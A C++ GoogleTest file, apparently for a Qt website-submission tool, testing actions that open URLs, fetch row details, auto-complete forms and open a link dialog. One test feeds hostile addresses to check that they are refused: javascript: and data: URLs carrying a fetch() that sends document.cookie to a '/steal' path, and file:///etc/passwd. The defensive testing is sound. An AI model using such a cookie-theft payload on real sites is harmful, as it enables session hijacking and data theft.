    EXPECT_TRUE(form->Jobs->FormsQueue.empty()) << "no details for a row added by hand";
    // The view switches to the forms tab, and the browser loads the page, as the server's request
    // for it shows.
    EXPECT_EQ(form->pageFindWebsites->currentWidget(), form->tabFindForms);
    EXPECT_TRUE(WaitUntil([&] {
        for (const auto& r : server.Requests())
            if (r.Path == "/Manual.html")
                return true;
        return false;
    }));
}

TEST_F(PromoteFormTest, OpenDomainAndOpenUrlRememberTheSiteAndShowIt)
{
    const std::string domain = server.BaseUrl();
    form->lvLinks->AddItem("Not Submitted", {domain, server.Url("/open.html"), "T", "", ""});
    auto requested = [&](const std::string& path) {
        return WaitUntil([&] {
            for (const auto& r : server.Requests())
                if (r.Path == path)
                    return true;
            return false;
        });
    };

    // With no row selected neither action sets CurrentSite.
    form->OpenURL1Click();  // nothing selected
    form->OpenDomain1Click();
    EXPECT_EQ(form->CurrentSite, "");

    form->lvLinks->setCurrentItem(form->lvLinks->Item(0));
    form->OpenURL1Click();
    // Opening the URL remembers the row's domain and loads the page.
    EXPECT_EQ(form->CurrentSite, domain);
    EXPECT_TRUE(requested("/open.html"));
    // Cleared, so the next check shows that the domain action sets it again.
    form->CurrentSite.clear();
    form->OpenDomain1Click();
    EXPECT_EQ(form->CurrentSite, domain);
    // The domain action loads the site's root.
    EXPECT_TRUE(requested("/"));
}

TEST_F(PromoteFormTest, OpenUrlLoadsOnlyWebAddressesOfFoundRows)
{
    // A result page can give any href; the browser holds the page of another site.
    form->lvLinks->AddItem("Not Submitted", {server.BaseUrl(), server.Url("/shown.html"), "T", "", ""});
    form->lvLinks->setCurrentItem(form->lvLinks->Item(0));
    form->OpenURL1Click();
    // The browser first shows a web page from the list, which must still be shown at the end.
    ASSERT_TRUE(WaitUntil([&] { return form->web->View()->url().toString().toStdString() == server.Url("/shown.html") &&
                                       !form->web->Busy(); }));
    const std::string steal = "fetch('" + server.Url("/steal") + "?'+document.cookie)";
    // Script addresses in both letter cases, a local file and an inline data page each put the
    // refusal text in the status bar instead of being loaded.
    for (const std::string& url : {"javascript:" + steal, "JavaScript:" + steal, std::string("file:///etc/passwd"),
                                   "data:text/html,<script>" + steal + "</script>"}) {
        SCOPED_TRACE(url);
        form->lvLinks->clear();
        form->lvLinks->AddItem("Not Submitted", {server.BaseUrl(), url, "T", "", ""});
        form->lvLinks->setCurrentItem(form->lvLinks->Item(0));
        form->OpenURL1Click();
        EXPECT_EQ(form->sbSubmission->currentMessage().toStdString(), RefusedNavigationText(url));
    }
    // A 300 ms wait gives any late navigation time to happen before the checks.
    WaitUntil([] { return false; }, 300);
    EXPECT_EQ(form->web->View()->url().toString().toStdString(), server.Url("/shown.html"));
    // The page at /steal would be asked only if the script ran.
    for (const auto& r : server.Requests())
        EXPECT_NE(r.Path, "/steal");
}

TEST_F(PromoteFormTest, UpdateUrlDetailsFetchesTheSelectedRowsDetailsAtOnce)
{
    const std::string url = "http://www.details.com/page.html";
    // Rows 0 and 2 share the URL apart from case and a trailing space; row 1 differs.
    form->lvLinks->AddItem("Not Submitted", {"http://www.details.com ", url + " ", "T", "", ""});
    form->lvLinks->AddItem("Not Submitted", {"http://www.other.com", "http://www.other.com/", "O", "", ""});
    form->lvLinks->AddItem("Not Submitted", {"http://www.details.com", "HTTP://WWW.DETAILS.COM/page.html", "", "", ""});

    // With nothing selected no details are fetched.
    form->UpdateURLDetails1Click();  // nothing selected
    EXPECT_EQ(server.RequestCount(), 0u);

    form->lvLinks->setCurrentItem(form->lvLinks->Item(0));
    form->UpdateURLDetails1Click();
    // The rows are read right after the call, so the details are fetched and written before it
    // returns; both matching rows get them.
    auto rows = Rows(form->lvLinks, kRowColumns);
    for (int i : {0, 2}) {
        EXPECT_EQ(rows[i][4], "5");
        EXPECT_EQ(rows[i][5], DescriptionOf(url));
    }
    EXPECT_EQ(rows[1][5], "");
    // The details request goes to the row's host and path.
    EXPECT_EQ(server.Requests()[0].Host, "www.details.com");
    EXPECT_EQ(server.Requests()[0].Path, "/page.html");
}

TEST_F(PromoteFormTest, AutoCompleteWalksThePageShownInTheEntryTab)
{
    // A mapping to a column the table lacks shows that the walk reached the field.
    NavigateBrowser(ServeFormWithUnmappedField(server), form->web);
    // The page must finish loading before the walk starts.
    ASSERT_TRUE(WaitUntil([&] { return !form->web->Busy(); }, 10000));
    form->btnAutoComplete->click();
    ASSERT_EQ(dialogs.Shown().size(), 1u);
    EXPECT_EQ(dialogs.Shown()[0].kind, TDialogRequest::Error);
    // The walk reached the field: its mapping names a column the table lacks, which the error
    // reports.
    EXPECT_EQ(dialogs.Shown()[0].text, "Field 'no_such_column' not found");
}

TEST_F(PromoteFormTest, CreateOutgoingLinkOpensTheDialogForTheRememberedSiteOnly)
{
    auto* dialog = new TformNewLink(main);
    std::string shownUrl;
    int opened = 0;
    QTimer watcher;
    // Every 10 ms the watcher checks whether this dialog is the active modal one; if so it counts
    // it, reads its outgoing URL field and rejects it.
    QObject::connect(&watcher, &QTimer::timeout, [&] {
        if (QApplication::activeModalWidget() != dialog)
            return;
        ++opened;
        shownUrl = dialog->editOutgoing->text().toStdString();
        dialog->reject();
    });
    watcher.start(10);

    // A site of spaces alone opens no dialog.
    form->CurrentSite = "   ";
    form->btnCreateOutgoing->click();
    EXPECT_EQ(opened, 0);

    // Text left in the field is replaced by the site.
    dialog->editOutgoing->setText("left over");
    form->CurrentSite = " http://www.found.example.com ";
    form->btnCreateOutgoing->click();
    EXPECT_EQ(opened, 1);
    // The site is shown trimmed.
    EXPECT_EQ(shownUrl, "http://www.found.example.com");
    watcher.stop();
    delete dialog;
}
